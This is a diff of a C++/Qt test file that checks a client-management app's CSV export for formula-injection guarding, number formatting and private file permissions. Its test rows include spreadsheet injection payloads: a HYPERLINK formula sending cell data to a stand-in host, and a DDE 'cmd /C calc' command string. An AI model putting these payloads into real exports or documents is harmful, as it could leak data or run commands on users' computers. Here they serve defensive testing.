@@ -46,7 +46,10 @@ class CsvExportTest : public QObject {
   Q_OBJECT
 
 private slots:
-  void initTestCase() { QStandardPaths::setTestModeEnabled(true); }
+  void initTestCase() {
+    QStandardPaths::setTestModeEnabled(true);
+    ::umask(022);
+  }
 
   void fieldsAreQuotedOnlyWhenTheyMustBe_data() {
     QTest::addColumn<QString>("value");
@@ -84,6 +87,11 @@ private slots:
     QTest::newRow("true") << QVariant(qlonglong(1)) << int(K::Bool) << "tak";
     QTest::newRow("false") << QVariant(qlonglong(0)) << int(K::Bool) << "nie";
     QTest::newRow("null") << QVariant() << int(K::Text) << "";
+    // Numbers the export writes itself stay numbers; only text is guarded.
+    QTest::newRow("negative real") << QVariant(-5.5) << int(K::Real) << "-5,5";
+    QTest::newRow("negative integer") << QVariant(qlonglong(-3)) << int(K::Int) << "-3";
+    QTest::newRow("text like a number")
+        << QVariant(QStringLiteral("-5,5")) << int(K::Text) << "'-5,5";
     QTest::newRow("local time")
         << QVariant(QDateTime(QDate(2026, 12, 15), QTime(18, 45, 59)).toSecsSinceEpoch())
         << int(K::DateTime) << "2026-12-15 18:45";
@@ -93,6 +101,94 @@ private slots:
     QFETCH(int, kind);
     QFETCH(QString, text);
     QCOMPARE(csvValue(stored, schema::ColumnKind(kind)), text);
+  }
+
+  void textThatWouldRunAsAFormulaIsShownAsText_data() {
+    QTest::addColumn<QString>("stored");
+    QTest::addColumn<QString>("read"); // as the reader gives the cell back
+    QTest::newRow("plain") << "Ból kolana"
+                           << "Ból kolana";
+    QTest::newRow("empty") << ""
+                           << "";
+    QTest::newRow("formula") << "=HYPERLINK(\"http://x.example/?\"&A1;\"Kliknij\")"
+                             << "'=HYPERLINK(\"http://x.example/?\"&A1;\"Kliknij\")";
+    QTest::newRow("plus") << "+1+1"
+                          << "'+1+1";
+    QTest::newRow("minus") << "-2+3+cmd|' /C calc'!A0"
+                           << "'-2+3+cmd|' /C calc'!A0";
+    QTest::newRow("at") << "@SUM(1;2)"
+                        << "'@SUM(1;2)";
+    QTest::newRow("tab") << "\t=1+1"
+                         << "'\t=1+1";
+    QTest::newRow("carriage return") << "\r=1+1"
+                                     << "'\r=1+1";
+    QTest::newRow("full-width equals") << "＝1+1"
+                                       << "'＝1+1";
+    QTest::newRow("inside, not at the start") << "a=1+1"
+                                              << "a=1+1";
+    QTest::newRow("apostrophe already") << "'=1"
+                                        << "'=1";
+    QTest::newRow("line break first") << "\n=1"
+                                      << "\n=1";
+  }
+  void textThatWouldRunAsAFormulaIsShownAsText() {
+    QFETCH(QString, stored);
+    QFETCH(QString, read);
+    StoreFile file;
+    auto db = file.open();
+    fillStore(*db, file.path(), 1, 1);
+    {
+      // Outside text in every kind of cell: a client's name and notes, a
+      // booking's note, a questionnaire answer, a question of the template.
+      RawDb raw(file.path());
+      raw.exec(QStringLiteral("UPDATE clients SET name = ?, notes = ?"), {stored, stored});
+      raw.exec(QStringLiteral("UPDATE bookings SET client_note = ?"), {stored});
+      raw.exec(QStringLiteral("UPDATE client_questionnaires SET allergies = ?"), {stored});
+      raw.exec(QStringLiteral("INSERT INTO questionnaire_templates (id, coach_id, name) VALUES "
+                              "('t', 'default', 'Ankieta')"));
+      raw.exec(QStringLiteral("INSERT INTO questionnaire_fields (id, template_id, field_key, "
+                              "label, field_type, section) VALUES ('f', 't', 'medications', ?, "
+                              "'text', 'health')"),
+               {stored.isEmpty() ? QStringLiteral("Leki") : stored});
+    }
+    QTemporaryDir out;
+
+    const CsvExportResult result = take(db->exportCsv(out.path()));
+
+    const QList<QStringList> clients = readWithPython(result.clientsPath);
+    QCOMPARE(clients.size(), 2);
+    const QStringList header = clients[0];
+    const QStringList row = clients[1];
+    QCOMPARE(row[0], read);
+    QCOMPARE(row[header.indexOf(QStringLiteral("Notatki"))], read);
+    QCOMPARE(row[header.indexOf(QStringLiteral("allergies"))], read);
+    if (!stored.isEmpty())
+      QCOMPARE(row[header.indexOf(read)], QStringLiteral("brak"));
+    const QList<QStringList> bookings = readWithPython(result.bookingsPath);
+    QCOMPARE(bookings[1][0], read);
+    QCOMPARE(bookings[1][6], read);
+  }
+
+  void exportedFilesAreReadableByTheirOwnerOnly() {
+    StoreFile file;
+    auto db = file.open();
+    fillStore(*db, file.path());
+    QTemporaryDir out;
+    // An earlier export of the day, readable by all, is replaced by a private one.
+    const QString earlier = out.filePath(
+        QStringLiteral("klienci-%1.csv").arg(QDate::currentDate().toString(Qt::ISODate)));
+    {
+      QFile made(earlier);
+      QVERIFY(made.open(QIODevice::WriteOnly));
+    }
+    QCOMPARE(::chmod(QFile::encodeName(earlier).constData(), 0644), 0);
+
+    const CsvExportResult result = take(db->exportCsv(out.path()));
+
+    QCOMPARE(result.clientsPath, earlier);
+    QCOMPARE(modeOf(result.clientsPath), 0600);
+    QCOMPARE(modeOf(result.bookingsPath), 0600);
+    QVERIFY(QFileInfo(earlier).size() > 100);
   }
 
   void exportRoundTripsThroughAStandardReader() {
@@ -147,7 +243,8 @@ private slots:
     const QStringList first = clients[2];
     QCOMPARE(first[0], QStringLiteral("Łucja Żółć 0"));
     QCOMPARE(first[header.indexOf(QStringLiteral("Notatki"))], kTricky);
-    QCOMPARE(first[header.indexOf(QStringLiteral("Telefon"))], QStringLiteral("+48 600 100 200"));
+    // Shown as typed: the apostrophe only keeps a spreadsheet from computing it.
+    QCOMPARE(first[header.indexOf(QStringLiteral("Telefon"))], QStringLiteral("'+48 600 100 200"));
     QCOMPARE(first[header.indexOf(QStringLiteral("Aktywny"))], QStringLiteral("tak"));
     // Questionnaire answers by their template questions (the seed is not run
     // here, so by their keys).
